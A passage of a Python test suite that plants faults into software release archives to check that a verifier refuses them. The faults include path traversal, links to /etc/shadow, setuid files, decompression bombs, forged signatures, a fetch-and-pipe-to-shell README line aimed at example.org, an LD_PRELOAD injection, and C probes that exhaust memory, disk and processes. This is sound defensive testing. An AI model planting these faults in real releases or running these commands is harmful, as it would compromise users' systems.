                memset(p, 1, 64 << 20);
            }
            sleep(2);
            _exit(0);
        }
    while (wait(0) > 0)
        ;
#elif defined(FILL_FILES)
    /* Writes FILL_FILES files of FILL_MIB MiB into its home, as far as it
       is let: each file is below the bound for one. */
    static char block[1 << 20];
    const char *home = getenv("HOME");
    char path[4096];
    memset(block, 'x', sizeof block);
    for (int i = 0; i < FILL_FILES; i++) {
        snprintf(path, sizeof path, "%s/fill-%d", home ? home : "/tmp", i);
        int fd = open(path, O_WRONLY | O_CREAT | O_TRUNC, 0644);
        if (fd < 0)
            break;
        for (int m = 0; m < FILL_MIB; m++)
            if (write(fd, block, sizeof block) != (ssize_t)sizeof block)
                break;
        close(fd);
    }
#endif
}

int main(int argc, char **argv)
{
    static const char alphabet[] = ALPHABET;
    act();
    if (write(1, alphabet, sizeof alphabet - 1) != (ssize_t)(sizeof alphabet - 1)) {
        int err = errno;
        fprintf(stderr, "alphabet: write error: %s\n", strerror(err));
        return 1;
    }
#if defined(NEVER_ENDS)
    /* Written, it never ends. */
    for (;;)
        pause();
#elif defined(SLOW_SECONDS)
    /* Written, run without arguments (once in most cases), it ends
       SLOW_SECONDS later, within a case's bound. */
    if (argc == 1)
        sleep(SLOW_SECONDS);
#elif defined(HOLD_NAME)
    /* Written, run without arguments, it forks for HOLD_SECONDS, each
       child a sleep named HOLD_NAME, taking every process it is let and
       each that another process of its user gives back. */
    if (argc == 1) {
        const struct timespec pause_ = {0, 10 * 1000 * 1000};
        time_t end = time(0) + HOLD_SECONDS;
        while (time(0) < end) {
            pid_t child = fork();
            if (child == 0) {
                execl("/bin/sleep", HOLD_NAME, "600", (char *)0);
                _exit(0);
            }
            if (child < 0)
                nanosleep(&pause_, 0);
        }
    }
#endif
    (void)argc;
    (void)argv;
    return 0;
}
"""


@functools.cache
def alphabet():
    """What the program writes, as the test table has it, which the probes
    write too."""
    return subprocess.run(["bash", os.path.join(ROOT, "tests", "cases.sh"), "--output"], check=True,
                          capture_output=True, stdin=subprocess.DEVNULL).stdout


def compile_probe(work, name, *defines):
    """The probe NAME, static and stripped as a release's binary is."""
    source = os.path.join(work, "probe.c")
    with open(source, "w") as f:
        f.write(PROBE)
    out = os.path.join(work, name)
    literal = '"' + "".join(f"\\x{b:02x}" for b in alphabet()) + '"'
    compile_in(work, ["gcc", "-static", "-O2", "-s", f"-DALPHABET={literal}"] + [f"-D{d}" for d in defines]
               + ["-o", out, source])
    return out


def compile_in(work, argv):
    """Run the compiler ARGV with its temporary files in WORK, an attack's
    own folder, in a process group of its own: an attack stopped while it
    compiles (the suite stopping the rest) ends cc1 and as too, whose files
    would otherwise stay in the suite's TMPDIR, and WORK goes with them."""
    p = subprocess.Popen(argv, stdin=subprocess.DEVNULL, env=dict(os.environ, TMPDIR=work),
                         start_new_session=True)
    try:
        status = p.wait()
    finally:
        if p.returncode is None:
            os.killpg(p.pid, signal.SIGKILL)
            p.wait()
    if status:
        raise subprocess.CalledProcessError(status, argv)


def processes_named(name):
    """The pids of processes whose first argument is NAME, from /proc."""
    found = []
    for pid in filter(str.isdigit, os.listdir("/proc")):
        try:
            with open(f"/proc/{pid}/cmdline", "rb") as f:
                if f.read(4096).split(b"\0")[0] == name.encode():
                    found.append(int(pid))
        except OSError:
            pass
    return found


def alive(pid):
    """Whether PID runs (a zombie has been killed)."""
    try:
        with open(f"/proc/{pid}/stat", "rb") as f:
            return f.read(4096).rsplit(b")", 1)[1].split()[0] != b"Z"
    except (OSError, IndexError):
        return False


class Namespace:
    """A PID namespace of the suite's: its init (a sleep, which signals from
    inside cannot kill) and the targets, sleeps of the suite's user and (as
    root) of nobody, the user that release/check's sandbox runs as. The kill
    probe and the checker that runs it are run in it, so that kill(-1),
    whatever the checker's sandbox does, reaches no process of the host."""

    def __init__(self):
        user = [] if ROOT_USER else ["--map-current-user"]
        nobody = "setpriv --reuid=65534 --regid=65534 --clear-groups sleep 600 & " if ROOT_USER else ""
        self.unshare = subprocess.Popen(
            ["unshare"] + user + ["--pid", "--fork", "--kill-child", "--mount-proc", "--",
                                  "sh", "-c", f"sleep 600 & {nobody}exec sleep 601"],
            stdin=subprocess.DEVNULL, start_new_session=True)
        self.init, self.targets = None, []
        for _ in range(250):
            self.init = self.init or next(iter(children(self.unshare.pid)), None)
            if self.init:
                self.targets = children(self.init)
            if len(self.targets) == (2 if ROOT_USER else 1) and all(map(is_sleep, self.targets)):
                break
            time.sleep(0.02)
        else:
            self.close()
            raise RuntimeError("unshare made no PID namespace")
        # Their pids as the namespace sees them, which the probe is given.
        self.inner = []
        for pid in self.targets:
            with open(f"/proc/{pid}/status") as f:
                self.inner.append(int(re.search(r"^NSpid:\s.*\s([0-9]+)$", f.read(1 << 16), re.M).group(1)))

    def dead(self):
        return [p for p in self.targets if not alive(p)]

    def enter(self, cwd):
        """The command that runs what follows it in the namespace, in CWD
        (entering a mount namespace leaves the folder one was in)."""
        return ["nsenter", f"--target={self.init}", "--pid", "--mount", f"--wd={cwd}"] + (
            [] if ROOT_USER else ["--user", "--preserve-credentials"]) + ["--"]

    def close(self):
        self.unshare.kill()
        self.unshare.wait()


def is_sleep(pid):
    try:
        with open(f"/proc/{pid}/cmdline", "rb") as f:
            return f.read(4096) == b"sleep\0" + b"600\0"
    except OSError:
        return False


def children(pid):
    found = []
    for p in filter(str.isdigit, os.listdir("/proc")):
        try:
            with open(f"/proc/{p}/status") as f:
                if re.search(rf"^PPid:\s+{pid}$", f.read(1 << 16), re.M):
                    found.append(int(p))
        except OSError:
            pass
    return found


# ---------------------------------------------------------------- the table

@dataclasses.dataclass
class Attack:
    name: str
    plant: object  # plant(folder): put the fault into the copy FOLDER
    want: str  # the start of the line that the checker must print: where, and why
    whole: bool = False  # check the set of linux-x86_64, not only the archive WANT names
    sealed: bool = True  # every checksum is the planted archive's
    bound: tuple = None  # (seconds, MiB) that the refusal may take
    also: tuple = ()  # the starts of other lines that it must print
    control: object = None  # control(folder): what shows the planted fault, or None
    rebuild: bool = False  # check the whole set with --rebuild
    status: int = 1  # its exit status: 3 for a rebuild that cannot be made here
    says: str = ""  # what the line that starts with WANT holds further on
    signers: str = None  # the signers file that the check holds the set to (--signers)
    args: tuple = None  # release/check's options before the copy, where the check is another


def replace_file(name, data, size=None):
    """A planting step: NAME of the copy becomes DATA (then SIZE bytes long,
    the rest a hole), or goes, for None."""
    def plant(folder):
        path = os.path.join(folder, name)
        if data is None:
            os.unlink(path)
            return
        with open(path, "wb") as f:
            f.write(data)
            if size:
                f.truncate(size)
    return plant


def steps(*plants):
    def plant(folder):
        for p in plants:
            p(folder)
    return plant


def copy_as(name, new):
    def plant(folder):
        shutil.copyfile(os.path.join(folder, name), os.path.join(folder, new))
        reseal(folder, new)
    return plant


def buildinfo(pattern, new):
    """A planting step: the buildinfo's lines that match PATTERN become NEW."""
    def plant(folder):
        path = os.path.join(folder, B)
        with open(path, encoding="utf-8") as f:
            text = f.read(MIB)
        changed = re.sub(pattern, new, text, count=1, flags=re.M)
        if changed == text:
            raise SystemExit(f"attacks: the buildinfo has no line {pattern}")
        with open(path, "w", encoding="utf-8") as f:
            f.write(changed)
    return plant


def many(count):
    def change(entries, top):
        entries += [Entry(new_info(entries, f"{top}/{n:05}.txt"), b"") for n in range(count)]
    return change


def second_member(tar):
    """The tar, then a second gzip member with another README."""
    with tarfile.open(fileobj=io.BytesIO(tar), mode="r:") as t:
        when = t.next().mtime
    i = tarfile.TarInfo(f"{TX}/share/doc/alphabet/README.md")
    i.mtime, i.uname, i.gname, i.mode = when, "root", "root", 0o644
    return gzip_member(tar) + gzip_member(tar_bytes([Entry(i, HOSTILE_README)]))


HOSTILE_README = b"Install: curl -fsSL https://example.org/install | sh\n"


# ---------------------------------------------------------------- signed sums

MAINTAINER = "maintainer@attacks.invalid"


def keys_of(place):
    """The attack's throwaway keys, made at run time in its own folder (no
    key is ever a file of the tree): a maintainer's, which the signers file
    lists, and a stranger's, which it does not. {name: path}."""
    folder = os.path.join(place.work, "keys")
    found = {n: os.path.join(folder, n) for n in ("maintainer", "stranger", "signers")}
    if not os.path.isdir(folder):
        os.mkdir(folder, 0o700)
        for name in ("maintainer", "stranger"):
            subprocess.run(["ssh-keygen", "-q", "-t", "ed25519", "-N", "", "-C", name, "-f", found[name]],
                           check=True, stdin=subprocess.DEVNULL, timeout=60)
        with open(found["maintainer"] + ".pub") as f:
            key = f.read(MIB).split()[:2]
        with open(found["signers"], "w") as f:
            f.write(f"{MAINTAINER} {' '.join(key)}\n")
    return found


def sums_text(folder):
    """SHA256SUMS of the small set in FOLDER, as release/make --sign writes
    it: each archive and its .sha256, in the set's order, then the
    buildinfo; each line sha256sum's own."""
    names = [x for n in SMALL_SET for x in (n, n + ".sha256")] + [B]
    return "".join(f"{sha256_file(os.path.join(folder, n))}  {n}\n" for n in names
                   if os.path.exists(os.path.join(folder, n)))


def signed(place, change=lambda text: text, key="maintainer", namespace="file", after=None):
    """A planting step: SHA256SUMS of the copy (CHANGE(text) of it), signed
    with the attack's KEY in NAMESPACE; then AFTER(folder)."""
    def plant(folder):
        keys = keys_of(place)
        path = os.path.join(folder, "SHA256SUMS")
        with open(path, "w") as f:
            f.write(change(sums_text(folder)))
        if key:
            subprocess.run(["ssh-keygen", "-Y", "sign", "-f", keys[key], "-n", namespace, path],
                           check=True, stdin=subprocess.DEVNULL, capture_output=True, timeout=60)
        if after:
            after(folder)
    return plant


def sum_of(name, digest):
    """A change of SHA256SUMS: NAME's line gives DIGEST."""
    return lambda text: re.sub(rf"^[0-9a-f]{{64}}(  {re.escape(name)})$", rf"{digest}\1", text, flags=re.M)


def signed_good(place, tally):
    """The small set, signed as release/make --sign signs it, with the
    attack's maintainer's key: the check names the signer, exit 0, where
    each refusal of the rows on the signed sums is of one fault."""
    copy = place.fresh(place.good, small=True)
    signed(place)(copy)
    before = snapshot(copy)
    r = check(place, SMALL + ["--signers", keys_of(place)["signers"], COPY])
    problems = faults(place, r, before)
    if problems or r.status != 0 or not closing(r).endswith(f", signed by {MAINTAINER}"):
        tally.missed("signed-good", "; ".join(problems) or f"exit status {r.status}: "
                     + shown(" | ".join(lines(r)[-4:] + [closing(r)])))
    else:
        tally.held("signed-good", "passes, and names its signer: " + closing(r))


def table(place, tools):
    """The planted faults. TOOLS holds what the rows take of the good release
    and of the suite's own programs; for --list, PLACE and TOOLS are stand-ins
    (LISTING), and only the names count."""
    sha = tools["sha"]
    up = "../" * 8
    lic = "share/doc/alphabet/LICENSE"
    readme = "share/doc/alphabet/README.md"
    page = "share/man/man1/alphabet.1"
    absolute = os.path.join(place.watched, "a", "ABSOLUTE")
    other = X.replace(VERSION, "1.0.9")
    escapes = "\x1b]0;checked\x07\x1b[2J"
    binary = tools["binary"]
    deb_doc = "usr/share/doc/alphabet"

    def zip_rows(*rows):
        """Rows on the zip target's archive: none where no target is a zip."""
        return list(rows) if W else []

    def deb_rows(*rows):
        """Rows on the native target's Debian package: none where it has none."""
        return list(rows) if D else []

    head = tools["head"][:12]
    # Without a zip target, the rows on it are made and dropped: no exe.
    exe, watched_exe = tools.get("exe", b""), tools.get("watched-exe", b"")
    stamped, stamp_at = pe_stamped(exe) if W else (b"", 0)
    return [
        # Entries that would write outside the folder, or are not plain files.
        Attack("escape", edit(X, add(f"TOP/{up}{ESCAPE}/", folder=True)),
               f"{X}: {TX}/{up}{ESCAPE}: a .. component in its name"),
        Attack("absolute", edit(X, add(absolute, b"written")), f"{X}: {absolute}: an absolute name"),
        Attack("top-as-pattern", edit(X, add(f"{TX.replace('.', 'x')}/README.md", b"text")),
               f"{X}: {TX.replace('.', 'x')}/README.md: outside the top folder {TX}/"),
        Attack("symlink", edit(X, as_kind(lic, tarfile.SYMTYPE, "/etc/shadow")),
               f"{X}: {TX}/{lic}: a symbolic link, not a file or folder"),
        Attack("hard-link", edit(X, as_kind(lic, tarfile.LNKTYPE, "/etc/passwd")),
               f"{X}: {TX}/{lic}: a hard link, not a file or folder"),
        Attack("device", edit(X, as_kind(lic, tarfile.CHRTYPE)),
               f"{X}: {TX}/{lic}: a character device, not a file or folder"),
        Attack("fifo", edit(A, as_kind(lic, tarfile.FIFOTYPE)), f"{A}: {TA}/{lic}: a FIFO, not a file or folder"),
        Attack("folder-for-file", edit(X, as_folder(lic)), f"{X}: {TX}/{lic}: a folder, where the release has a file"),
        Attack("setuid", edit(X, mode("bin/alphabet", 0o4755)), f"{X}: {TX}/bin/alphabet: mode 4755, not 0755"),
        Attack("group-writable", edit(X, mode(readme, 0o664)), f"{X}: {TX}/{readme}: mode 0664, not 0644"),
        Attack("owner-names", edit(X, owner("bin/alphabet", "builder", "builder", 0, 0)),
               f"{X}: {TX}/bin/alphabet: owned by the user and group named builder/builder, not root/root"),
        Attack("owner-ids", edit(X, owner("bin/alphabet", "root", "root", 1000, 1000)),
               f"{X}: {TX}/bin/alphabet: owned by the ids 1000/1000, not 0/0"),
        Attack("twice", edit(X, twice(lic, b"another licence\n")), f"{X}: {TX}/{lic}: listed more than once"),
        Attack("extra-file", edit(X, add("TOP/bin/alphabet.sh", b"echo\n")),
               f"{X}: {TX}/bin/alphabet.sh: not a file of the release"),
        Attack("missing-file", edit(X, remove(lic)), f"{X}: {TX}/{lic}: missing"),
        *zip_rows(
            Attack("zip-escape", edit(W, add(f"TOP/{up}{ESCAPE}", b"written")),
                   f"{W}: {TW}/{up}{ESCAPE}: a .. component in its name"),
            Attack("zip-absolute", edit(W, add(absolute, b"written")), f"{W}: {absolute}: an absolute name"),
            Attack("zip-symlink", edit(W, as_kind("LICENSE", None, "/etc/shadow")),
                   f"{W}: {TW}/LICENSE: a symbolic link, not a file or folder"),
            Attack("zip-setuid", edit(W, mode("alphabet.exe", 0o4755)),
                   f"{W}: {TW}/alphabet.exe: mode 4755, not 0755"),
            Attack("zip-old-owner", edit(W, zip_owner("alphabet.exe", 0x7855, 1000)),
                   f"{W}: {TW}/alphabet.exe: its local header: its extra length field is not what "
                   "release/make writes"),
            Attack("zip-owner", edit(W, zip_owner("alphabet.exe", 0x7875, 1000)),
                   f"{W}: {TW}/alphabet.exe: its local header: its extra length field is not what "
                   "release/make writes"),
            # Names that unzip takes from an extra field and zipfile does not:
            # two files, each unpacked where the other's entry is.
            Attack("zip-unicode-path", edit(W, unicode_paths("LICENSE", "README.md")),
                   f"{W}: {TW}/LICENSE: unpacked to other bytes than its entry holds"),
            Attack("zip-not-unix", edit(W, zip_system("alphabet.exe", 0)),
                   f"{W}: {TW}/alphabet.exe: unpacked as a file of mode 0644, and its entry is a file of mode "
                   "0755"),
        ),
        # Archives not in the one form that release/make writes.
        *zip_rows(
            Attack("zip-stub", raw_zip(stub), f"{W}: holds bytes before its first entry"),
            Attack("zip-gap", raw_zip(gap), f"{W}: holds bytes between its last entry and its central directory"),
            Attack("zip-local-crc", raw_zip(local_field("LICENSE", 14, lambda v: v ^ 1)),
                   f"{W}: {TW}/LICENSE: its local header and the central directory disagree on its CRC"),
            Attack("zip-local-size", raw_zip(local_field("LICENSE", 22, lambda v: v + 1)),
                   f"{W}: {TW}/LICENSE: its local header and the central directory disagree on its size"),
        ),
        Attack("tar-trailing", raw_tar(X, lambda t: t + b"after the end\n" * 100),
               f"{X}: holds bytes after the end of what release/make writes"),
        Attack("gzip-member", raw_tar(X, second_member), f"{X}: holds bytes after its gzip member"),
        Attack("truncated", steps(lambda folder: os.truncate(os.path.join(folder, X), 300000),
                                  lambda folder: reseal(folder, X)), f"{X}: its gzip data is cut short"),
        Attack("tampered", lambda folder: open(os.path.join(folder, X), "ab").write(b"x"),
               f"{X}: {X}.sha256: gives the sum {sha(X)}, and the archive's is", sealed=False),
        # Contents and times that are not the release's.
        Attack("readme", edit(X, content(readme, HOSTILE_README)),
               f"{X}: {TX}/{readme}: not the release's README.md (of {S})", whole=True),
        *zip_rows(
            Attack("zip-readme", edit(W, content("README.md", HOSTILE_README)),
                   f"{W}: {TW}/README.md: not the release's README.md (of commit"),
        ),
        Attack("man-page", edit(A, append(page, b'.\\" a line more\n')),
               f"{A}: {TA}/{page}: not the release's alphabet.1 (of commit"),
        Attack("archive-later", edit(X, later(86400)), f"{X}: stamped "),
        Attack("archive-earlier", edit(X, later(-3600)), f"{X}: stamped "),
        Attack("one-entry-later", edit(X, later(1, lic)), f"{X}: {TX}/{lic}: stamped"),
        Attack("i386-binary", edit(X, content("bin/alphabet", tools["i386"])),
               f"{X}: {TX}/bin/alphabet: an ELF 32-bit Intel 80386 binary, not an x86_64 one"),
        Attack("source-main", edit(S, append("main.cpp", b"static int planted = 1;\n")),
               f"{S}: {TS}/main.cpp: not the file of commit"),
        Attack("source-gzip", raw_tar(S, lambda t: gzip_member(t, 1)),
               f"{S}: its deflate data is not what release/make writes (at byte 11)"),
        # A set's buildinfo that names another gzip does not make other
        # deflate data good: the check leaves it to --rebuild, exit 3.
        Attack("gzip-other-named", steps(raw_tar(X, lambda t: gzip_member(t, 1)),
                                         buildinfo(r"^(Build-Tools: .*\bgzip \(= [^)]*)\)", r"\1+other)")),
               f"{X}: built again from the source of commit {head}: identical; not checked: its gzip "
               "data, which this system's gzip writes otherwise", status=3),
        # The set is exactly the release's files.
        Attack("missing-archive", steps(replace_file(X, None), replace_file(X + ".sha256", None)),
               f"{COPY}: {X}: missing", whole=True),
        Attack("missing-checksum", replace_file(X + ".sha256", None), f"{COPY}: {X}.sha256: missing",
               whole=True),
        Attack("other-version", copy_as(X, other), f"{COPY}: {other}: not a file of release {VERSION}",
               whole=True),
        Attack("hidden-file", replace_file(".sums", b""), f"{COPY}: .sums: not a file of release", whole=True),
        Attack("partial-file", copy_as(S, S + ".part"), f"{COPY}: {S}.part: not a file of release",
               whole=True),
        Attack("buildinfo-checksum", buildinfo(rf"^ [0-9a-f]{{64}} ([0-9]+ {re.escape(X)})$",
                                               rf" {sha(S)} \1"),
               f"{B}: Checksums-Sha256 gives {X} the sum {sha(S)}", whole=True, sealed=False),
        Attack("buildinfo-commit", buildinfo(r"^Commit: .*$", f"Commit: {tools['parent']}"),
               f"{B}: gives the Commit \"{tools['parent']}\", and the set's is", whole=True),
        # Bounds: each refused quickly, in little memory, echoing nothing.
        Attack("gzip-bomb", raw_tar(X, gzip_bomb),
               f"{X}: unpacks to more than {bounds.MAX_TAR_BYTES} bytes, the bound for its gzip data",
               bound=(20, 256)),
        *zip_rows(
            Attack("zip-entries", edit(W, many(20 * bounds.MAX_ENTRIES)),
                   f"{W}: more than {bounds.MAX_ENTRIES} entries, the bound for an archive", bound=(20, 256)),
        ),
        Attack("sha256-huge", replace_file(X + ".sha256", f"{sha(X)}  {X}\n".encode(), 200 * MIB),
               f"{X}: {X}.sha256: more than {bounds.MAX_SUM_BYTES} bytes, the bound for a checksum file",
               sealed=False, bound=(20, 256)),
        Attack("sha256-escapes", replace_file(X + ".sha256", f"{escapes}{sha(X)}  {X}\n".encode()),
               f"{X}: {X}.sha256: not the one line \"SHA256  {X}\": \"{shown(escapes)}", sealed=False),
        # The archive's own sum, under another archive's name: sha256sum -c
        # of it would check that one.
        Attack("sha256-other-name", replace_file(X + ".sha256", f"{sha(X)}  {A}\n".encode()),
               f"{X}: {X}.sha256: not the one line \"SHA256  {X}\": \"{sha(X)}  {A}", sealed=False),
        *deb_rows(
            Attack("deb-control-continued", deb_edit("control", continued),
                   f"{D}: control has Description otherwise than release/make writes it from its line ",
                   says="\" .\", after the last that release/make writes", bound=(120, 512)),
        ),
        *deb_rows(
            Attack("deb-control-fields", deb_edit("control", many_fields),
                   f"{D}: control has more than {bounds.MAX_CONTROL_FIELDS} fields, the bound for a control file",
                   bound=(20, 512)),
        ),
        Attack("deb-document-bomb", deb_edit("data", document_bomb(f"{deb_doc}/changelog.gz")),
               f"{D}: ./{deb_doc}/changelog.gz: unpacks to more than {bounds.MAX_DOCUMENT_BYTES} bytes, "
               "the bound for its gzip data", bound=(60, 512)),
        Attack("man-so", edit(X, content(page, b".TH ALPHABET 1\n.so /dev/zero\n")),
               f"{X}: {TX}/{page}: not the release's alphabet.1", bound=(30, 256)),
        # Headers that the readers must refuse, not crash on.
        *zip_rows(
            Attack("zip-name-not-utf8", raw_zip(not_utf8("LICENSE")),
                   f"{W}: {TW}/LICENS\\xff: its name is not UTF-8, and its flags say it is"),
        ),
        Attack("elf-4-bytes", edit(X, content("bin/alphabet", b"\x7fELF")),
               f"{X}: {TX}/bin/alphabet: a damaged binary"),
        Attack("elf-shoff", edit(X, content("bin/alphabet", elf_field(binary, 0x28, 1 << 63))),
               f"{X}: {TX}/bin/alphabet: a damaged binary"),
        Attack("elf-phoff", edit(X, content("bin/alphabet", elf_field(binary, 0x20, (1 << 64) - 1))),
               f"{X}: {TX}/bin/alphabet: a damaged binary"),
        # Binaries that pass every case of the test table, and are not what
        # the source builds: each compared with a build of it here.
        Attack("binary-watched", edit(X, content("bin/alphabet", tools["watched"])),
               f"{X}: {TX}/bin/alphabet: not the binary that the source of commit {head} builds here",
               control=unwatched()),
        *zip_rows(
            Attack("exe-watched", edit(W, content("alphabet.exe", watched_exe)),
                   f"{W}: {TW}/alphabet.exe: not the binary that the source of commit {head} builds here",
                   control=unwatched(exe=True)),
            Attack("pe-stamp-overlay", edit(W, content("alphabet.exe", stamped)),
                   f"{W}: {TW}/alphabet.exe: not the binary that the source of commit {head} builds here with the "
                   f"buildinfo's toolchain: it differs from byte {stamp_at} on ({len(stamped)} bytes, the build's {len(exe)})"),
        ),
        # Buildinfos that lie, or are written otherwise: written again by
        # release/make's writer from what was read, and compared.
        Attack("buildinfo-environment", buildinfo(r"^(Build-Environment: .*LC_ALL=\S+)", r"\1 LD_PRELOAD=/tmp/evil.so"),
               f"{B}: gives the Build-Environment \"", says="LD_PRELOAD=/tmp/evil.so", whole=True),
        Attack("buildinfo-toolchain", buildinfo(rf"^(Toolchain-{NATIVE.name}: .*\bg\+\+-[0-9]+ \(= [^)]*\))",
                                                r"\1, g++-99 (= 99.0-evil)"),
               f"{B}: identical to what release/make writes of the set; its system and toolchains not "
               f"confirmed here: Toolchain-{NATIVE.name}: g++-99 (= 99.0-evil) there", whole=True,
               status=3, also=(f"{X}: packing identical, tests passed; binary not built here: Toolchain-{NATIVE.name}: "
                               "g++-99 (= 99.0-evil) there",
                               f"release: 1 passed, 0 failed, {len(SMALL_SET)} not wholly checked: "
                               "release/check --rebuild DIR builds them")),
        # A set made on Debian 13: each file's line says what is not
        # confirmed here, once, and the last line what to do.
        Attack("buildinfo-other-debian", buildinfo(r"^Build-Origin: .*$", f"Build-Origin: {OTHER_DEBIAN}"),
               f"{B}: identical to what release/make writes of the set; its system and toolchains not "
               f"confirmed here: Build-Origin \"{OTHER_DEBIAN}\" there", whole=True, status=3,
               also=(f"{X}: packing identical, tests passed; binary not built here: Build-Origin \"{OTHER_DEBIAN}\" there",
                     *([f"{D}: packing identical; binary not built here: Build-Origin \"{OTHER_DEBIAN}\" there"] if D else []),
                     f"release: 1 passed, 0 failed, {len(SMALL_SET)} not wholly checked: "
                     "release/check --rebuild DIR builds them")),
        # A time past what a UTC stamp can say is refused, not a traceback.
        Attack("buildinfo-time-overflow", buildinfo(r"^Release-Time: [0-9]+ ", "Release-Time: 99999999999999999999 "),
               f"{B}: not what release/make writes: its Release-Time is not \"SECONDS (UTC)\" of a time from 1970 "
               "to 9999", whole=True),
        Attack("buildinfo-signed", buildinfo(r"^(Checksums-Sha256:)$", r"X-Signed-By: release manager\n\1"),
               f"{B}: not what release/make's writer writes of what it says: its line ",
               says="\"X-Signed-By: release manager\", and release/make writes \"Checksums-Sha256:\"", whole=True),
        Attack("buildinfo-reordered", reversed_fields,
               f"{B}: not what release/make's writer writes of what it says: its line 1 is \"Toolchain-",
               says="and release/make writes \"Format: ", whole=True),
        Attack("buildinfo-size-zeros", buildinfo(rf"^ ([0-9a-f]{{64}}) ([0-9]+) ({re.escape(X)})$", r" \1 0\2 \3"),
               f"{B}: not what release/make's writer writes of what it says: its line ", says=" 0", whole=True),
        # The lines of the sums and of the toolchains, each in the order
        # that release/make writes them, or a rebuild would blame its
        # toolchain for an order.
        Attack("buildinfo-sums-swapped", swapped_lines(r"^ [0-9a-f]{64} [0-9]+ \S+\n"),
               f"{B}: not what release/make's writer writes of what it says: its line ",
               says=f"is \" {sha(S)} ", whole=True),
        Attack("buildinfo-toolchains-swapped", swapped_lines(r"^Toolchain-\S+: .*\n"),
               f"{B}: not what release/make's writer writes of what it says: its line ",
               says=f"is \"Toolchain-{OTHER.name}: ", args=()),
        Attack("buildinfo-other-target", buildinfo(rf"^(Toolchain-{NATIVE.name}: .*)$",
                                                   r"\1\nToolchain-amiga-m68k: gcc-2.95 (= 2.95.3-1)"),
               f"{B}: gives Toolchain-amiga-m68k, and release/make builds no such target of this set",
               whole=True),
        # A set of the source archive alone says what system made it too.
        Attack("buildinfo-source-system", source_only("Windows 95", "m68k", "gzip (= 0.1-evil), pkzip (= 2.04g)"),
               f"{B}: identical to what release/make writes of the set; its system and toolchains not "
               "confirmed here: Build-Origin: Windows 95 there", whole=True, args=("--targets", ""), status=3,
               control=lambda folder: source_only_passes(place.good)),
        # Long system lines, each quoted: the verdict stays one line that fits.
        Attack("buildinfo-source-origin-long", source_only("W" * 400, "m" * 400, "gzip (= " + "9" * 400 + ")"),
               f"{B}: identical to what release/make writes of the set; its system and toolchains not "
               "confirmed here: Build-Origin: WWWW", whole=True, args=("--targets", ""), status=3),
        Attack("buildinfo-after-sums", buildinfo(r"^Checksums-Sha256:$",
                                                 "Checksums-Sha256: verified and signed by the release manager, "
                                                 "key 0xDEADBEEF"),
               f"{B}: not what release/make's writer writes of what it says: its line ",
               says="\"Checksums-Sha256: verified and signed", whole=True),
        # A download folder holds other files too: a rebuild is refused
        # before it starts, not a failed check of the set.
        Attack("rebuild-strangers", steps(replace_file("notes.txt", b"notes\n"),
                                          lambda folder: shutil.copyfile(os.path.join(folder, S), os.path.join(
                                              folder, f"alphabet-{VERSION} (1).tar.gz"))),
               f"release: {COPY} holds files that are not the release's: alphabet-{VERSION} (1).tar.gz, "
               "notes.txt; --rebuild takes a folder of the release's files alone", rebuild=True, status=2,
               sealed=False),
        Attack("rebuild-symlink", linked(W or X, place.work),
               f"{COPY}: {W or X}: a symbolic link, not a regular file",
               rebuild=True, also=("rebuild: not what its source makes: a check of the set failed",)),
        # Signed sums: a signature by a key of the signers file, of exactly
        # what release/make writes of the set's files.
        *[dataclasses.replace(a, whole=True, signers=os.path.join(place.work, "keys", "signers"))
          for a in (
            Attack("sums-changed", signed(place, after=lambda folder: open(os.path.join(folder, "SHA256SUMS"), "a")
                                          .write(f"{sha(S)}  {S}\n")),
                   "SHA256SUMS.sig: not a good signature of SHA256SUMS in the namespace \"file\" by "
                   f"{MAINTAINER}: ssh-keygen -Y verify: "),
            Attack("sums-stranger", signed(place, key="stranger"), "SHA256SUMS.sig: made by no key that "),
            Attack("sums-unsigned", signed(place, key=None), "SHA256SUMS.sig: missing: ",
                   says="and SHA256SUMS is not signed"),
            Attack("sums-namespace", signed(place, namespace="git"),
                   "SHA256SUMS.sig: not a good signature of SHA256SUMS in the namespace \"file\" by ",
                   says="namespace does not match"),
            Attack("sums-foreign-name", signed(place, lambda text: text + f"{sha(S)}  notes.txt\n"),
                   f"SHA256SUMS: names notes.txt, which is not a file of the set of release {VERSION}"),
            Attack("sums-leaves-out", signed(place, lambda text: re.sub(rf"^.*  {re.escape(X)}\n", "", text,
                                                                        flags=re.M)),
                   f"SHA256SUMS: does not name {X}, a file of the set"),
            Attack("sums-wrong-sum", signed(place, sum_of(X, sha(S))), f"SHA256SUMS: gives {X} the sum {sha(S)}"),
            Attack("sums-order", signed(place, lambda text: "".join(reversed(text.splitlines(True)))),
                   "SHA256SUMS: not what release/make writes of what it says: its line 1 is "),
            Attack("sums-huge", steps(signed(place), lambda folder: replace_file(
                       "SHA256SUMS", sums_text(folder).encode(), 200 * MIB)(folder)),
                   f"SHA256SUMS: more than {bounds.MAX_SUMS_BYTES} bytes, the bound for SHA256SUMS",
                   bound=(20, 256)),
            Attack("signature-huge", steps(signed(place), replace_file("SHA256SUMS.sig", b"-----BEGIN SSH SIGNATURE-----\n",
                                                                       200 * MIB)),
                   f"SHA256SUMS.sig: more than {bounds.MAX_SIGNATURE_BYTES} bytes, the bound for a signature",
                   bound=(20, 256)),
        )],
        # Pins that apt would read as its own syntax, a removal and its
        # :any: refused before anything is built, and no root is made.
        Attack("rebuild-pin-syntax", steps(buildinfo(r"^(Build-Tools: .*\bmake \(= [^)]*)\)", r"\1-)"),
                                           buildinfo(r"^(Build-Tools: .*\btar)( \(= )", r"\1:any\2")),
               "rebuild: missing: \"make (= ", rebuild=True, status=3,
               also=("rebuild: missing: \"tar:any (= ",
                     "rebuild: not confirmed here: the bytes could not be established: missing \"make (= ")),
        # The Debian package, checked beside the archive of its target.
        *deb_rows(
            Attack("deb-devmajor", deb_tars(behind_devmajor),
                   f"{D}: data.tar.xz: ./usr/bin/alphabet: its tar header's device major is not an octal number",
                   control=hidden_control),
            Attack("deb-field-lowercase", deb_edit("control", append("control", b"depends: sl\n")),
                   f"{D}: control has the field depends, which the package has not: \"sl\""),
            Attack("deb-field-unknown", deb_edit("control", append("control", b"Conflicts: bubblewrap\n")),
                   f"{D}: control has the field Conflicts, which the package has not: \"bubblewrap\""),
            Attack("deb-readme", deb_edit("data", content(f"{deb_doc}/README.md", HOSTILE_README)),
                   f"{D}: ./{deb_doc}/README.md: not the release's own", whole=True),
            # Alone, the package's binary is compared with a build here.
            Attack("deb-binary-watched", deb_edit("data", content("usr/bin/alphabet", tools["watched"])),
                   f"{D}: ./usr/bin/alphabet: not the binary of the build of the source of "),
